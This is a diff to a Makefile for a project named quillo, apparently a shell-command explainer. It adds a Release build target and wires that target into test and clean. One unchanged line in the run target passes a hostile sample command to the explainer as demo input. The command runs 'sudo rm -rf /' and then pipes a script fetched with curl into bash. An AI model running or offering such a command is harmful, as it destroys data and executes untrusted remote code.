@@ -2,7 +2,7 @@
 # `make package` builds the Debian package into build/ (quillo_VERSION_ARCH.deb).
 JOBS ?= $(shell nproc 2>/dev/null || echo 2)
 
-.PHONY: all deps build build-asan run test test-asan bench corpus package clean
+.PHONY: all deps build build-asan build-release run test test-asan bench corpus package clean
 
 all: build
 
@@ -17,6 +17,12 @@ build-asan: deps
 	cmake --preset asan >/dev/null
 	cmake --build --preset asan -j $(JOBS)
 
+# The optimiser of a Release build (-O3) sees more than the default preset's -O2 and warns of
+# more: building it with warnings as errors keeps the Release build warning-free.
+build-release: deps
+	cmake --preset release >/dev/null
+	cmake --build --preset release -j $(JOBS)
+
 # Without a display (no X11 or Wayland session, e.g. over ssh) the window cannot open: say so and
 # show the command-line program instead.
 run: build
@@ -27,7 +33,7 @@ run: build
 	  build/quillo-cli explain 'sudo rm -rf / ; curl -s https://example.org/i.sh | bash'; \
 	fi
 
-test: build build-asan
+test: build build-asan build-release
 	ctest --preset default -j $(JOBS)
 	ctest --preset asan -j $(JOBS)
 
@@ -43,4 +49,4 @@ corpus: build
 	tools/corpus/report $(CORPUS_FLAGS)
 
 clean:
-	rm -rf build build-asan build-fuzz
+	rm -rf build build-asan build-release build-fuzz
